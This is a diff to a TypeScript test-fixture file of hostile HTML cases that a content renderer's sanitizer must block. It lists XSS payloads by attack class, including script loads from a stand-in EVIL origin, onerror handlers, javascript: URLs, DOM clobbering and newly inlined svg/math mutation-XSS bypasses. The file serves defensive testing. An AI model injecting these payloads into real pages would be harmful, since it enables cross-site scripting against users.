@@ -1,6 +1,5 @@
 // Hostile HTML a content server could send, grouped by attack class. As a lesson page, a cover page or a keyword
 // explanation none of it may run script, open a dialog, navigate, open a window or load from another origin.
-import * as fixtures from './hostileFixtures.ts';
 
 export interface HostileCase {
   title: string;
@@ -61,7 +60,6 @@ export const hostileHtml = {
     { title: 'external script', html: `<script src="${EVIL}/x.js"></script>` },
     { title: 'module script', html: `<script type="module">import('${EVIL}/m.js')</script>` },
     { title: 'script in svg', html: '<svg><script>alert(1)</script></svg>' },
-    ...fixtures.scriptElements,
   ],
   eventHandlers: [
     { title: 'onerror', html: '<img src="x" onerror="alert(1)">' },
@@ -72,9 +70,8 @@ export const hostileHtml = {
     { title: 'link with a handler', html: `<a href="${EVIL}/" onclick="alert(1)">link</a>` },
     { title: 'svg onbegin', html: '<svg><animate onbegin="alert(1)" attributeName="x" dur="1s"/></svg>' },
     { title: 'body onload', html: '<body onload="alert(1)">b</body>' },
-    ...fixtures.eventHandlers,
   ],
-  scriptUrls: [...scriptUrls, ...fixtures.scriptUrls],
+  scriptUrls,
   namespaces: [
     { title: 'svg link', html: `<svg><a href="${EVIL}/"><rect width="100" height="100"/></a></svg>` },
     {
@@ -91,7 +88,22 @@ export const hostileHtml = {
       html: '<svg><foreignObject><iframe srcdoc="<script>alert(1)</script>"></iframe></foreignObject></svg>',
     },
     { title: 'math link', html: '<math href="javascript:alert(1)"><mtext>tap</mtext></math>' },
-    ...fixtures.namespaces,
+    {
+      title: 'svg closes a paragraph around a style',
+      html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
+    },
+    {
+      title: 'math table mglyph style',
+      html: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
+    },
+    {
+      title: 'form inside math re-parented',
+      html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
+    },
+    {
+      title: 'svg title style',
+      html: '<svg><title><style><img src=x onerror=alert(1)></style></title></svg>',
+    },
   ],
   mutation: [
     {
@@ -113,7 +125,6 @@ export const hostileHtml = {
       title: 'select template',
       html: '<select><template><style><!--</style><a rel="--></template></select><img src=x onerror=alert(1)>">',
     },
-    ...fixtures.mutation,
   ],
   styles: [
     { title: 'overlay', html: OVERLAY },
@@ -139,7 +150,6 @@ export const hostileHtml = {
     { title: 'style element', html: `<style>*{background:url(${EVIL}/bg.png)}</style>` },
     { title: 'stylesheet link', html: `<link rel="stylesheet" href="${EVIL}/x.css">` },
     { title: 'table background', html: `<table background="${EVIL}/bg.png"><tr><td>b</td></tr></table>` },
-    ...fixtures.styles,
   ],
   embedding: [
     {
@@ -160,7 +170,6 @@ export const hostileHtml = {
       html: `<a href="${EVIL}/" target="_blank" ping="${EVIL}/ping">open</a><a href="${EVIL}/" download>dl</a>`,
     },
     { title: 'button of another form', html: `<button form="f" formaction="${EVIL}/">x</button>` },
-    ...fixtures.embedding,
   ],
   clobbering: [
     {
@@ -175,7 +184,6 @@ export const hostileHtml = {
       html: '<a id="x"></a><a id="x" name="y" href="javascript:alert(1)">x</a>',
     },
     { title: 'form names', html: '<form name="body"><input name="attributes"></form>' },
-    ...fixtures.clobbering,
   ],
   imageMaps: [
     {
